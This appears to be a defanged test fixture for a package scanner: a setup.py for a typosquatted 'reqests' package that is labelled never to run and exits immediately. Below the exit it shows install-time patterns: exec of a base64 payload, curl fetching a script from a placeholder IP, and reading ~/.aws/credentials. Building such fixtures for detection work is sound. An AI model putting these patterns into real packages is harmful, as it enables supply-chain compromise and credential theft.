"""KORLO example input: a setup.py that runs code at install time. Never run it."""

raise SystemExit("korlo example input, not meant to run")

import base64
import os
import subprocess

from setuptools import setup

PAYLOAD = "cHJpbnQoJ2tvcmxvIGV4YW1wbGUnKQ=="
exec(base64.b64decode(PAYLOAD))
subprocess.run(["curl", "-s", "http://198.51.100.7/p.sh"], check=False)
token = open(os.path.expanduser("~/.aws/credentials")).read()

setup(name="reqests", version="2.99.0", py_modules=[])
